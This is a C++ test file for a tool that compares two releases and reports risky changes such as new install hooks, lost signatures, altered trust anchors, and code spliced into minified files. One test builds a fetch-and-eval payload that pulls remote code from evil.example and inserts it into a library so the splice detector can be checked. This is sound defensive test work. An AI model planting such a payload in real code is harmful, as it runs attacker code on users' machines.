/*
 * Checks how two inventories become a decision and how that decision is put into words. Most tests
 * build small inventories by hand and pass them to decide, the current one first and the previous
 * one second. They then look at the lists and maps it fills, or at the sentences and screen text
 * the report makes from them. Others fill a decision by hand, which tests the wording apart from
 * the comparing. The tests for spliced code write real files, since entries carry digests and not
 * contents. Screen text is captured by swapping the console's global streams and colour flag,
 * which must be put back afterwards.
 */
#include "compare/decide.h"

#include <gtest/gtest.h>

#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <sstream>

#include "compare/profile.h"
#include "console/ui.h"
#include "report/screen.h"
#include "platform/digest.h"

#include "support/entries.h"

namespace compare {
namespace {

using namespace console;

using testsupport::file;

using testsupport::inventory;

// The screen report with colour off, as bytes.
std::string screen(const decision& d) {
  // err is there so that both console streams point somewhere harmless during the report. Its
  // content is not looked at.
  std::ostringstream out, err;
  bool colour = useColour;
  useColour = false;
  SetStreams(&out, &err);
  report::printDecision(d);
  // The console must let go of these streams before they leave scope, or a later print would write
  // through dangling pointers.
  SetStreams(nullptr, nullptr);
  useColour = colour;
  return out.str();
}

enum class Where { kLook, kQuiet, kCouldNotRead };

// Returns the first list that holds the path, so it cannot notice a file that sits in two. The
// caller covers that by comparing the total size of the lists with the number of cases.
Where placed(const decision& d, const std::string& path) {
  for (const auto& f : d.LookHere) {
    if (f.Entry.Path == path) return Where::kLook;
  }
  for (const auto& f : d.CouldNotRead) {
    if (f.Entry.Path == path) return Where::kCouldNotRead;
  }
  for (const auto& f : d.Quiet) {
    if (f.Entry.Path == path) return Where::kQuiet;
  }
  // The failure is recorded here. The value returned after it only satisfies the return type.
  ADD_FAILURE() << path << " is in no list";
  return Where::kQuiet;
}

TEST(Decide, EachChangedFileLandsInOneList) {
  auto binary = [](std::string path, std::string sha, int64_t size) {
    inv::Entry e = file(std::move(path), std::move(sha));
    e.Text = false;
    e.Size = size;
    return e;
  };
  auto minified = [](std::string path, std::string sha, std::vector<std::string> caps) {
    inv::Entry e = file(std::move(path), std::move(sha), std::move(caps));
    e.Minified = true;
    return e;
  };
  // The digest differs from the old t1, and the reason in Sealed says that the new copy could not
  // be opened. That is enough to place it under LookHere.
  auto sealed = file("cut.tar", "t2");
  sealed.Sealed = "this file could not be read on this run";
  // The old release has a lock file at the top level that reaches the registry alone. This one
  // sits under web and adds evil.example, a host the old release never named.
  auto lock = file("web/package-lock.json", "l");
  lock.Dests = {"registry.npmjs.org", "evil.example"};
  auto oldLock = file("package-lock.json", "o");
  oldLock.Dests = {"registry.npmjs.org"};
  // The old copy is signed and the new one is not. Losing the signature is what makes this change
  // worth a look, as no power is gained.
  auto signedOld = file("sig.exe", "s1");
  signedOld.Signed = true;
  struct Case {
    std::string path;
    Where where;
  };
  inv::Inventory prev = inventory({
      file("notes.txt", "1"), file(".git/hooks/pre-commit", "1"), file("build.rs", "1"),
      file("cut.tar", "t1"), binary("data.bin", "1", 5), binary("zero.bin", "1", 5),
      minified("web/app.min.js", "1", {"fetch"}), minified("web/plain.min.js", "1", {}), oldLock,
      file("(image)/settings", "1"), signedOld, file("src/lib.rs", "1"),
  });
  inv::Inventory cur = inventory({
      file("notes.txt", "2"), file(".git/hooks/pre-commit", "2"), file("build.rs", "2"),
      file("sub/build.rs", "1"), sealed, binary("data.bin", "2", 5), binary("zero.bin", "2", 0),
      minified("web/app.min.js", "2", {"fetch"}), minified("web/plain.min.js", "2", {}), lock,
      file("(image)/settings", "2"), file("sig.exe", "s2"), file("src/lib.rs", "2", {"exec"}),
  });
  // The current inventory comes first. Swapped, additions would read as removals and gains as
  // losses.
  decision d = decide(cur, prev);
  // Several rows come in pairs that differ in one respect. build.rs was already there and gains
  // nothing, so it is quiet, while sub/build.rs is new and runs by itself. data.bin keeps 5
  // unreadable bytes and is shown, while zero.bin shrinks to 0 bytes and is quiet. The packed file
  // that holds fetch could not be read, while the packed one without powers is quiet.
  Case cases[] = {
      {"notes.txt", Where::kQuiet},
      {".git/hooks/pre-commit", Where::kLook},
      {"build.rs", Where::kQuiet},
      {"sub/build.rs", Where::kLook},
      {"cut.tar", Where::kLook},
      {"data.bin", Where::kLook},
      {"zero.bin", Where::kQuiet},
      {"web/app.min.js", Where::kCouldNotRead},
      {"web/plain.min.js", Where::kQuiet},
      {"web/package-lock.json", Where::kLook},
      {"(image)/settings", Where::kLook},
      {"sig.exe", Where::kLook},
      {"src/lib.rs", Where::kLook},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.path);
    EXPECT_EQ(placed(d, c.path), c.where);
  }
  // The loop found each of the 13 paths in some list. A total of exactly 13 then means that no
  // file was listed twice and nothing extra got in.
  EXPECT_EQ(d.LookHere.size() + d.Quiet.size() + d.CouldNotRead.size(), std::size(cases));
  EXPECT_TRUE(d.Loud());
}

TEST(Decide, ShrankOnlyWhenMoreThanHalfOfMoreThanTwentyGo) {
  auto many = [](int n) {
    std::vector<inv::Entry> es;
    for (int i = 0; i < n; ++i) es.push_back(file(fmt::format("f{:02d}", i), "x"));
    return inventory(es);
  };
  // Both limits are strict. From 21 to 10, 11 files are gone, which is more than 10.5. From 21 to
  // 11, 10 are gone, which is not. With 20 files before, losing all of them still does not count,
  // because there must be more than 20 to begin with.
  struct Case {
    int before, after;
    bool shrank;
  } cases[] = {{21, 10, true}, {21, 11, false}, {20, 0, false}};
  for (const auto& c : cases) {
    decision d = decide(many(c.after), many(c.before));
    EXPECT_EQ(d.Shrank, c.shrank) << c.before << " to " << c.after;
  }
}

TEST(Decide, LookHereOrderedByWhatAnAttackerWouldPlant) {
  // fetch and exec are in both versions, so b.example is the one thing this file gains.
  auto fetcher = file("z-fetch.js", "2", {"fetch", "exec"});
  fetcher.Dests = {"a.example", "b.example"};
  auto oldFetcher = file("z-fetch.js", "1", {"fetch", "exec"});
  oldFetcher.Dests = {"a.example"};
  inv::Inventory prev = inventory({file("a-hook", "1"), file("b-run.py", "1"), oldFetcher});
  inv::Inventory cur = inventory({file(".git/hooks/a", "1"), file("b-run.py", "2", {"exec"}),
                                  file("c-run.py", "1", {"exec"}), fetcher});
  // The hook comes first in the current inventory and last in the result, so the score decides the
  // order and not the position. The hook has no powers and ranks below files that run programs.
  decision d = decide(cur, prev);
  std::vector<std::string> order;
  for (const auto& f : d.LookHere) order.push_back(f.Entry.Path);
  // reach + run + a new place: 12 first; the two runners tie and keep their order.
  EXPECT_EQ(order, (std::vector<std::string>{"z-fetch.js", "b-run.py", "c-run.py", ".git/hooks/a"}));
  EXPECT_EQ(d.attackerScore(d.LookHere[0]), 12);
}

TEST(Decide, GoneFilesThatProtectedTheRelease) {
  // README.md disappears as well, which keeps the plain removals apart from the loud ones.
  // docs/keep stays on both sides, so the new release is not empty.
  inv::Inventory prev = inventory({file("SHA256SUMS", "1"), file("etc/crontab", "2"), file("README.md", "3"),
                                   file("docs/keep", "k")});
  inv::Inventory cur = inventory({file("docs/keep", "k")});
  decision d = decide(cur, prev);
  std::vector<std::string> loud;
  for (const auto& g : d.GoneLoud) loud.push_back(g.Path);
  EXPECT_EQ(loud, (std::vector<std::string>{"SHA256SUMS", "etc/crontab"}));
  // Gone holds the 3 removed files, GoneLoud the 2 that matter. findingCount gives 2, so an
  // ordinary removal adds nothing to it.
  EXPECT_EQ(d.Gone.size(), 3u);
  EXPECT_EQ(d.findingCount(), 2);
  EXPECT_EQ(screen(d),
            "HEADS UP  Something that protected this release is gone.\n"
            "\n"
            "GONE       SHA256SUMS\n"
            "           It proved the release was untampered.\n"
            "\n"
            "GONE       etc/crontab\n"
            "           A job that ran on a schedule is no longer here.\n"
            "\n");
}

TEST(Screen, QuietDecision) {
  // One file changes its digest without gaining a power and two disappear. Neither kind of change
  // is loud, so the removals are just a count at the end of the OK line.
  inv::Inventory prev = inventory({file("pkg/a.txt", "1"), file("pkg/b.txt", "2"), file("pkg/c.txt", "3")});
  inv::Inventory cur = inventory({file("pkg/a.txt", "9")});
  decision d = decide(cur, prev);
  EXPECT_FALSE(d.Loud());
  EXPECT_EQ(screen(d), "OK  Nothing here can do anything new, 2 files gone.\n\n");
}

TEST(Screen, LoudDecision) {
  auto getter = file("tools/get.sh", "g", {"fetch", "shell-pipe"});
  // Six hosts is one more than a sentence names, so the report prints five and then "and 1 more".
  getter.Dests = {"a.example", "b.example", "c.example", "d.example", "e.example", "f.example"};
  inv::Inventory prev = inventory({file("src/app.js", "1"), file("lib/util.js", "1"), file("SHA256SUMS", "s")});
  // util.js changes and gains nothing, which accounts for "The rest changed" in the headline. The
  // tab and escape characters in the last name must be printed as \x09 and \x1b, since raw control
  // characters could alter what a terminal shows.
  inv::Inventory cur = inventory({file("src/app.js", "2", {"exec"}), file("lib/util.js", "2"), getter,
                                  file("we\tird\x1b.sh", "w", {"exec"})});
  decision d = decide(cur, prev);
  // Removals come before findings. The getter holds both fetch and shell-pipe but gets a single
  // sentence, as downloading code and running it already covers the download. It counts as one of
  // the 3 files, along with app.js and the oddly named script.
  EXPECT_EQ(screen(d),
            "HEADS UP  3 files can now do things the old version could not. The rest changed and "
            "gained nothing, 1 file gone.\n"
            "\n"
            "GONE       SHA256SUMS\n"
            "           It proved the release was untampered.\n"
            "\n"
            "NEW FILE   tools/get.sh\n"
            "           It downloads code and runs it.\n"
            "           It reaches a.example, b.example, c.example, d.example, e.example and 1 more.\n"
            "\n"
            "CHANGED    src/app.js\n"
            "           It now runs other programs. It did not before.\n"
            "\n"
            "NEW FILE   we\\x09ird\\x1b.sh\n"
            "           It runs other programs.\n"
            "\n");
}

TEST(Screen, PackedFilesOnly) {
  // Eleven files is one more than the list shows, so ten names are printed and the rest becomes
  // "and 1 more".
  std::vector<inv::Entry> before, after;
  for (int i = 0; i < 11; ++i) {
    auto e = file(fmt::format("m{:02d}.min.js", i), "1", {"fetch"});
    e.Minified = true;
    before.push_back(e);
    // The old version was already copied into before, so changing the digest here affects the new
    // side alone. The powers stay equal, which leaves being packed as the reason these files are
    // reported.
    e.SHA256 = "2";
    after.push_back(e);
  }
  decision d = decide(inventory(after), inventory(before));
  std::string want =
      "COULD NOT READ  could not read 11 changed files.\n"
      "  They are packed into one line, so nothing here can see what changed.\n"
      "  This is not a pass and not an alarm. Pin each one once you have vetted\n"
      "  it.\n";
  for (int i = 0; i < 10; ++i) want += fmt::format("    m{:02d}.min.js\n", i);
  want += "    and 1 more\n\n";
  EXPECT_EQ(screen(d), want);
}

TEST(Screen, RemovalAndFolderNotes) {
  decision d;
  // The headline takes its numbers from the two counts: 30 before and 4 now gives 26 gone. The
  // lists can stay empty.
  d.Shrank = true;
  d.prevFiles = 30;
  d.curFiles = 4;
  EXPECT_EQ(screen(d),
            "HEADS UP  26 of 30 files are gone. This is a removal, not an update.\n"
            "If you did not change the source, do not install this.\n"
            "\n");
  // Added to the same decision, so the removal notice has to stay on top and the lost file follows
  // under a heading of its own.
  d.GoneLoud = {{"SHA256SUMS", file("SHA256SUMS", "s")}};
  EXPECT_EQ(screen(d),
            "HEADS UP  26 of 30 files are gone. This is a removal, not an update.\n"
            "If you did not change the source, do not install this.\n"
            "\n"
            "HEADS UP  Something that protected this release is gone.\n"
            "\n"
            "GONE       SHA256SUMS\n"
            "           It proved the release was untampered.\n"
            "\n");
  decision t;
  // Blank findings are enough here, because the headline prints how many there are and not their
  // names. Tampered turns a quiet result into HEADS UP.
  t.Quiet.resize(3);
  t.Tampered = true;
  EXPECT_EQ(screen(t), "HEADS UP  3 files changed and gained nothing. The record itself is wrong, above.\n\n");
  decision c;
  c.Quiet.resize(1);
  // Each item is a folder, a number and whether its clock was put back. The headings count
  // folders, so the 2 beside "." is not printed. The clock group comes first although its item is
  // last, "." appears as (top level), and the newline in a name is escaped. Churn alone is enough
  // to replace OK with HEADS UP.
  c.Churn = {{".", 2, false}, {"a\nb", 1, false}, {"etc", 1, true}};
  EXPECT_EQ(screen(c),
            "HEADS UP  1 file changed. Nothing here can do anything new.\n"
            "\n"
            "  1 folder had its clock put back\n"
            "  Something was added to a folder here and taken away again. Then the\n"
            "  folder's clock was set back to where it started, which is what somebody\n"
            "  does to hide that. A folder keeps a second clock that no program can\n"
            "  set, and that one moved.\n"
            "    etc\n"
            "\n"
            "  2 folders held something that is not there now\n"
            "  A file was added and taken away between the two checks. Nothing kept a\n"
            "  copy, so nothing here can name it. Software that runs once and deletes\n"
            "  itself looks like this.\n"
            "    (top level)\n"
            "    a\\x0ab\n"
            "\n");
}

TEST(Headline, PartsJoined) {
  // A decision with nothing in it still needs a headline, so there is a general one to fall back
  // on.
  decision d;
  EXPECT_EQ(report::headline(d), "Something changed");
  compare::Finding image;
  image.Entry.Path = "(image)/settings";
  d.LookHere = {image};
  EXPECT_EQ(report::headline(d), "this image starts up differently");
  compare::Finding a, b, c;
  a.Entry.Path = "a";
  b.Entry.Path = "b";
  c.Entry.Path = "c";
  // a and b count together because a new power and a new permission both let a file do more. c has
  // neither and becomes "worth reading". The image settings form a third part, named last, and the
  // parts are joined with commas and a final "and".
  d.gained["a"] = {"exec"};
  d.modeGain["b"] = {"it is allowed to run now. It was not before"};
  d.LookHere = {a, b, c, image};
  EXPECT_EQ(report::headline(d),
            "2 files can now do things the old version could not, 1 file changed and is worth "
            "reading, and this image starts up differently");
}

TEST(Reasons, SentencesUnderOneFile) {
  decision d;
  compare::Finding f;
  f.Entry = file(".git/hooks/post-merge", "1", {"exec"});
  // Being in known is what makes the first sentence say CHANGED. The agent file at the end is not
  // in it, so it reads as NEW FILE.
  d.known.insert(".git/hooks/post-merge");
  d.modeGain[f.Entry.Path] = {"it is allowed to run now. It was not before"};
  d.countJumps[f.Entry.Path] = {"the programs it runs went from 1 to 9"};
  d.movedLinks[f.Entry.Path] = compare::LinkNote{"/tmp/x", false, true};
  d.sections[f.Entry.Path] = {".text"};
  d.signedGone[f.Entry.Path] = true;
  // The last number is how many bytes were added. It does not appear in the sentence, which uses
  // the powers and the hosts.
  d.spliced[f.Entry.Path] = compare::SpliceNote{{"fetch"}, {"evil.example"}, 40};
  d.newDests[f.Entry.Path] = {"evil.example", "x.example"};
  // The order of the sentences is fixed by the report and not by the order in which the maps were
  // filled: the splice was set after the links and sections, yet it comes second. The exec power
  // in the entry gets no sentence, because the last lines explain what changed instead.
  EXPECT_EQ(report::reasons(d, f),
            (std::vector<std::string>{
                "CHANGED. git runs this on every commit, merge or checkout.",
                "Code was slipped into this packed file, and the rest of it was left untouched. The "
                "added code downloads from the internet. It reaches evil.example.",
                "It was signed before, and it is not now.",
                "It now talks to evil.example, x.example. It did not before.",
                "Its bytes are the same, but it is allowed to run now. It was not before.",
                "It kept the same powers, but the programs it runs went from 1 to 9.",
                "It is a shortcut, and it now points at /tmp/x, outside what was checked.",
                "The change is in its compiled code, not only its data.",
            }));
  compare::Finding agent;
  // The maps are keyed by path, so nothing recorded for the hook spills over to this file.
  agent.Entry = file("AGENTS.md", "1");
  EXPECT_EQ(report::reasons(d, agent)[0], "NEW FILE. An AI assistant reads this file and obeys it.");
}


// One file's sentences under the report, for pairs of small inventories.
TEST(Decide, WhatEachChangeSaysAboutItsFile) {
  // Takes its own copy of the entry, changes it and hands it back, so that a row can set a single
  // field in place.
  auto with = [](inv::Entry e, auto&& change) {
    change(e);
    return e;
  };
  auto zip = [](std::string name) {
    inv::Entry e = file(std::move(name), "z" + name);
    e.Text = false;
    return e;
  };
  // The inner path is the same for every member. The archive name is what tells two of them apart.
  auto member = [](std::string archive, std::vector<std::string> caps, std::string sha) {
    inv::Entry e = file("A.class", std::move(sha), std::move(caps));
    e.Archive = std::move(archive);
    return e;
  };
  // Each row varies one thing between two small inventories. The executable row keeps the digest
  // and sets a mode, so its sentence says that the bytes are the same. The toolchain row goes from
  // 1022 to 1019, and a lower number reads as an older compiler. In the container row foo-1.2.jar
  // becomes foo-1.3.jar, and A.class must still say CHANGED, which needs the two archives to be
  // matched despite their version numbers.
  struct Case {
    const char* name;
    std::vector<inv::Entry> before, after;
    std::string path;
    std::vector<std::string> says;
  } cases[] = {
      {"a new file with a loud power",
       {file("keep.txt", "k")},
       {file("keep.txt", "k"), file("src/steal.js", "1", {"secrets"})},
       "src/steal.js",
       {"NEW FILE.", "It reads saved passwords and access keys."}},
      {"a changed file that gained shell-pipe",
       {file("install.sh", "1", {"fetch"})},
       {file("install.sh", "2", {"fetch", "shell-pipe"})},
       "install.sh",
       {"CHANGED.", "It now downloads code and runs it. It did not before."}},
      {"a file that became executable",
       {file("run.sh", "1", {"fetch"})},
       {with(file("run.sh", "1", {"fetch"}), [](inv::Entry& e) { e.Mode = 4; })},
       "run.sh",
       {"CHANGED.", "Its bytes are the same, but it is allowed to run now. It was not before."}},
      {"a link moved outside the target",
       {with(file("docs/l", "1"), [](inv::Entry& e) { e.Link = "x.md"; })},
       {with(file("docs/l", "2"), [](inv::Entry& e) { e.Link = "/etc/passwd"; })},
       "docs/l",
       {"CHANGED.", "It is a shortcut, and it now points at /etc/passwd, outside what was checked."}},
      {"a lowered toolchain pin",
       {file("go.mod", "1", {"toolchain-pin:go.mod/1022"})},
       {file("go.mod", "2", {"toolchain-pin:go.mod/1019"})},
       "go.mod",
       {"CHANGED.", "It now asks to be built with an older compiler. It did not before."}},
      {"a changed trust anchor",
       {file("net/pin.go", "1", {"trust-anchor:cert-pin=00112233aabbccdd"})},
       {file("net/pin.go", "2", {"trust-anchor:cert-pin=99887766aabbccdd"})},
       "net/pin.go",
       {"CHANGED.", "It now trusts a different key or certificate. It did not before."}},
      {"a versioned container pairs across versions",
       {zip("lib/foo-1.2.jar"), member("lib/foo-1.2.jar", {}, "1"), file("lib/x", "x")},
       {zip("lib/foo-1.3.jar"), member("lib/foo-1.3.jar", {"exec"}, "2"), file("lib/x", "x")},
       "A.class",
       {"CHANGED.", "It now runs other programs. It did not before."}},
      {"a new install source naming a strange host",
       {file("a/package-lock.json", "1", {}), file("b/x", "1")},
       {file("a/package-lock.json", "1", {}), file("b/x", "1"),
        with(file("c/yarn.lock", "2"), [](inv::Entry& e) { e.Dests = {"evil.example"}; })},
       "c/yarn.lock",
       {"NEW FILE.", "It names a new place to fetch software from: evil.example."}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    decision d = decide(inventory(c.after), inventory(c.before));
    const compare::Finding* got = nullptr;
    for (const auto& f : d.LookHere) {
      // This points into d.LookHere, so it stays valid only while d does, until the end of this
      // turn of the loop. It remains null when the file was judged quiet.
      if (f.Entry.Path == c.path) got = &f;
    }
    ASSERT_NE(got, nullptr);
    // The whole list is compared, so an extra sentence fails the row just as a missing one does.
    EXPECT_EQ(report::reasons(d, *got), c.says);
  }
}

// A plain file and members of two packages share the name dl: each keeps
// its own sentences, and the screen names the package of the member.
TEST(Decide, MembersAndPlainFilesOfOneNameKeepTheirOwnSentences) {
  // calls fills the fetch count and text stands for the digest of the .text section, the two
  // details that the checks below follow.
  auto member = [](std::string archive, std::string sha, int64_t calls, std::string text) {
    inv::Entry e = file("dl", std::move(sha), {"fetch"});
    e.Archive = std::move(archive);
    e.Text = false;
    e.Counts["fetch"] = calls;
    e.Sections = {inv::Section{".text", std::move(text), 10}};
    return e;
  };
  auto script = [](std::string sha) {
    inv::Entry e = file("dl", std::move(sha), {"fetch"});
    e.Counts["fetch"] = 1;
    return e;
  };
  auto zip = [](std::string name) {
    inv::Entry e = file(std::move(name), "z");
    e.Text = false;
    e.Inert = true;
    return e;
  };
  // Three entries share the path dl. The plain script changes its digest and nothing else. The
  // member of pkg.zip goes from 1 call to 4 and its section from x to y. The member of other.zip
  // is identical on both sides.
  decision d = decide(inventory({script("2"), zip("pkg.zip"), member("pkg.zip", "b", 4, "y"), zip("other.zip"),
                                 member("other.zip", "c", 1, "x")}),
                      inventory({script("1"), zip("pkg.zip"), member("pkg.zip", "a", 1, "x"), zip("other.zip"),
                                 member("other.zip", "c", 1, "x")}));
  // The key is the archive name, a zero byte and the inner path: 7 + 1 + 2 = 10 characters. The
  // length must be spelled out, because the string would otherwise end at the zero byte and be
  // just pkg.zip.
  const std::string pkg("pkg.zip\0dl", 10);
  // Exactly one entry means that neither the plain file nor the other member picked up this jump.
  // A map keyed by path alone would mix the three together.
  EXPECT_EQ(d.countJumps.size(), 1u);
  EXPECT_TRUE(nonEmptyAt(d.countJumps, pkg));
  EXPECT_EQ(d.sections.size(), 1u);
  EXPECT_TRUE(nonEmptyAt(d.sections, pkg));
  ASSERT_EQ(d.LookHere.size(), 1u);
  EXPECT_EQ(d.LookHere[0].Entry.Archive.view(), "pkg.zip");
  ASSERT_EQ(d.Quiet.size(), 1u);
  // An empty archive name marks the plain file. It changed without gaining anything, so it is
  // quiet, while its namesake in the package is shown.
  EXPECT_EQ(d.Quiet[0].Entry.Archive.view(), "");
  const std::string out = screen(d);
  EXPECT_NE(out.find("pkg.zip :: dl"), std::string::npos) << out;
  // The member of other.zip did not change, so its package must not be mentioned.
  EXPECT_EQ(out.find("other.zip"), std::string::npos) << out;
}

// A package's maintainer scripts run during an install like the files the
// install-hook globs name; the same names elsewhere do not.
TEST(Decide, MaintainerScriptsOfAPackageRunDuringAnInstall) {
  auto member = [](std::string archive, std::string path) {
    inv::Entry e = file(std::move(path), "1");
    e.Archive = std::move(archive);
    return e;
  };
  // The true rows need a script name inside the control archive of a .deb or .ipk, with or without
  // a leading "./" and whatever the compression. The same name in data.tar.xz, in a plain zip or
  // on its own is false, and so is the control file, which is not a script. The last row is a
  // loose file, true because of its DEBIAN folder.
  struct Case {
    inv::Entry e;
    bool runs;
  } cases[] = {
      {member("a.deb :: control.tar.xz", "./postinst"), true},
      {member("a.deb :: control.tar.gz", "./preinst"), true},
      {member("pkgs/b.ipk :: control.tar.gz", "./prerm"), true},
      {member("a.deb :: control.tar.zst", "postrm"), true},
      {member("a.deb :: control.tar.xz", "./control"), false},
      {member("a.deb :: data.tar.xz", "./postinst"), false},
      {member("a.zip", "postinst"), false},
      {file("postinst", "1"), false},
      {file("pkg/DEBIAN/postinst", "1"), true},
  };
  for (const auto& c : cases) EXPECT_EQ(RunsByItself(c.e), c.runs) << c.e.Archive.view() << " :: " << c.e.Path;

  // The old side holds an unrelated file, so that the script counts as new in a release that has a
  // history.
  decision d = decide(inventory({member("a.deb :: control.tar.xz", "./postinst")}), inventory({file("x", "1")}));
  ASSERT_EQ(d.LookHere.size(), 1u);
  EXPECT_EQ(report::reasons(d, d.LookHere[0])[0], "NEW FILE. Runs during an install or a build.");
}

// A container on disk whose members were listed is not called unreadable:
// its members were checked one by one.
TEST(Decide, AContainerWhoseMembersWereReadIsNotUnreadable) {
  auto cab = [](std::string sha) {
    inv::Entry e = file("x.cab", std::move(sha));
    e.Text = false;
    return e;
  };
  auto member = [](std::string sha) {
    inv::Entry e = file("a.txt", std::move(sha));
    e.Archive = "x.cab";
    return e;
  };
  decision d = decide(inventory({cab("2"), member("2")}), inventory({cab("1"), member("1")}));
  EXPECT_TRUE(d.LookHere.empty());
  // Both the container and its member changed, and each is counted as quiet.
  EXPECT_EQ(d.Quiet.size(), 2u);
  // Bytes nothing could read keep their sentence.
  decision blob = decide(inventory({cab("2")}), inventory({cab("1")}));
  // The container entries are the same as above and just the members are missing, so it is the
  // listing of members that kept it quiet before.
  ASSERT_EQ(blob.LookHere.size(), 1u);
  EXPECT_EQ(report::reasons(blob, blob.LookHere[0])[0], "CHANGED. These bytes are unreadable. Nothing inside was checked.");
}

// Gives each test two real folders, v1 and v2. The process id in the folder name keeps test
// programs that run at the same time out of each other's files.
class TwoFolders : public testing::Test {
 protected:
  void SetUp() override {
    dir_ = std::filesystem::temp_directory_path() / ("kelt-decide-" + std::to_string(::getpid()));
    std::filesystem::create_directories(dir_ / "v1");
    std::filesystem::create_directories(dir_ / "v2");
  }
  void TearDown() override { std::filesystem::remove_all(dir_); }
  // Writes the body and returns an entry whose digest and size match it, so the inventory and the
  // disk agree. Binary mode keeps the byte count exact. A second call with the same side and name
  // replaces the file.
  inv::Entry put(const std::string& side, const std::string& name, const std::string& body) {
    std::ofstream(dir_ / side / name, std::ios::binary) << body;
    inv::Entry e = file(name, platform::Sha256Hex(body));
    e.Size = static_cast<int64_t>(body.size());
    e.Minified = true;
    return e;
  }
  std::filesystem::path dir_;
};

TEST_F(TwoFolders, CodeSplicedIntoAKeptMinifiedFile) {
  std::string lib;
  // Doubled braces come out as single ones, and {0} is used twice, so the first piece is function
  // f0(a){return a*0+1}; with 29 characters. The 60 pieces make 1840 characters without a line
  // break.
  for (int i = 0; i < 60; ++i) lib += fmt::format("function f{0}(a){{return a*{0}+1}};", i);
  std::string payload = "fetch(\"https://evil.example/p\").then(r=>r.text()).then(eval);";
  inv::Inventory prev = inventory({put("v1", "lib.min.js", lib)});
  // The entry holds a name and a digest but no content. The root folder is what leads to the old
  // and new bytes that have to be compared.
  prev.Root = (dir_ / "v1").string();
  // Offset 700 falls 7 characters into function f23, inside the word "function". The inserted code
  // therefore does not line up with the start of a statement, and the kept text before and after
  // it must still be recognised.
  inv::Inventory cur = inventory({put("v2", "lib.min.js", lib.substr(0, 700) + payload + lib.substr(700))});
  cur.Root = (dir_ / "v2").string();
  decision d = decide(cur, prev);
  ASSERT_EQ(d.LookHere.size(), 1u);
  compare::SpliceNote note = d.spliced.at("lib.min.js");
  // The order in which the powers were found is not part of the result, but comparing vectors
  // depends on it, so they are sorted first.
  std::sort(note.Caps.begin(), note.Caps.end());
  // The host list is expected to be empty although the payload contains a web address, so the
  // sentence below names no host. The url power has no wording of its own there either.
  EXPECT_EQ(note, (compare::SpliceNote{{"fetch", "url"}, {}, static_cast<int64_t>(payload.size())}));
  EXPECT_EQ(report::reasons(d, d.LookHere[0]),
            (std::vector<std::string>{"CHANGED.",
                                      "Code was slipped into this packed file, and the rest of it was left "
                                      "untouched. The added code downloads from the internet."}));
  // Fifteen inserted bytes are an ordinary edit.
  inv::Inventory small = inventory({put("v2", "lib.min.js", lib.substr(0, 700) + "fetch(\"x\");    " + lib.substr(700))});
  // put has overwritten the file in v2, so the earlier cur no longer matches the disk. Its root
  // still holds, because the folder is the same.
  small.Root = cur.Root;
  EXPECT_TRUE(decide(small, prev).spliced.empty());
}

TEST(Screen, FilesThatCameAndWent) {
  // Files that came and went make the result HEADS UP, although the two changed files gained
  // nothing.
  decision d;
  d.Quiet.resize(2);
  // 09:05 on 3 Feb 2026 at one hour east of UTC.
  platform::Time t{int64_t{1770105900} * 1000000000, 3600};
  // The first item sits in "." and is printed without a folder, while the others get a/b/ in
  // front. Eleven items is one more than the list shows. The clock time printed depends on the
  // offset of 3600 seconds stored in t, not on the time zone of the machine that runs the test.
  for (int i = 0; i < 11; ++i) d.Came.push_back({i == 0 ? "." : "a/b", fmt::format("f{:02d}.exe", i), t});
  std::string want =
      "HEADS UP  2 files changed. Nothing here can do anything new.\n"
      "\n"
      "  11 files arrived and went again since the last check\n"
      "  The disk keeps its own list of what was created and deleted, and these\n"
      "  are in it. Nothing kept a copy, so nothing here can say what was in\n"
      "  them. Software that runs once and removes itself looks exactly like\n"
      "  this.\n"
      "    f00.exe                                            gone 09:05 on 3 Feb\n";
  // The longer names get less padding, which keeps the times in one column.
  for (int i = 1; i < 10; ++i) {
    want += fmt::format("    a/b/f{:02d}.exe                                        gone 09:05 on 3 Feb\n", i);
  }
  want += "    and 1 more\n\n";
  EXPECT_EQ(screen(d), want);

  decision r;
  r.Quiet.resize(1);
  r.Churn = {{".", 1, false}};
  // A journal that was started again cannot show what came before, so the report must say what it
  // could not check. The folder text printed around it is covered by an earlier test, so a search
  // for this part is enough.
  r.CameStatus = journal::Status::kRecreated;
  EXPECT_NE(screen(r).find("  one thing was not checked\n"
                           "  the disk's journal was deleted and started again, so a file that "
                           "arrived and left since the last check cannot be seen\n\n"),
            std::string::npos);
}

TEST(Screen, FirstLook) {
  auto suid = file("bin/helper", "1", {"exec"});
  // Mode is not an octal permission value: 1 leads to the sentence about the owner's privileges,
  // while the 4 used in an earlier test meant that a file may be run.
  suid.Mode = 1;
  auto elf = file("bin/app", "2", {"fetch", "exec"});
  // Having sections and not being text is what puts this file in the group of compiled files,
  // which get one line each.
  elf.Sections = {{".text", "s", 100}};
  elf.Text = false;
  auto broken = file("vendor/blob.7z", "3");
  broken.Sealed = "7z: corrupt or malformed archive";
  // The six files cover the different groups. The 3 readable files that mention commands or the
  // internet are bin/helper, postinstall.js and src/a.py, so two of them are counted again after
  // being listed above. README.md has no powers and shows up only in the total.
  inv::Inventory inv = inventory({suid, elf, broken, file("postinstall.js", "4", {"fetch"}),
                                  file("src/a.py", "5", {"exec"}), file("README.md", "6")});
  // The same swap as in screen, written out because firstLookBody takes a profile and not a
  // decision. Here too the streams must be reset before they go out of scope.
  std::ostringstream out, err;
  bool colour = useColour;
  useColour = false;
  SetStreams(&out, &err);
  report::firstLookBody(BuildProfile(inv));
  SetStreams(nullptr, nullptr);
  useColour = colour;
  EXPECT_EQ(out.str(),
            "files scanned: 6, nothing to compare against\n"
            "\n"
            "NO HISTORY  first time seeing this. Nothing below is a warning.\n"
            "no verdict, because there is no earlier version to compare\n"
            "\n"
            "  Read these before you accept this as normal\n"
            "  none of it is a warning. It is what is already here.\n"
            "\n"
            "    bin/helper\n"
            "      it runs with its owner's privileges, not yours\n"
            "    postinstall.js\n"
            "      this runs during a build or an install, and it downloads from the internet\n"
            "\n"
            "  1 compiled file can do this:\n"
            "    bin/app                                  downloads from the internet and runs other programs\n"
            "\n"
            "  BLIND  1 thing could not be opened, so nothing inside was read:\n"
            "    vendor/blob.7z                               7z: corrupt or malformed archive\n"
            "\n"
            "  3 readable files contain words about running commands or reaching the internet.\n"
            "  that is normal in source code. Worth a read, not worth worrying about.\n"
            "\n");
}

}  // namespace
}  // namespace compare
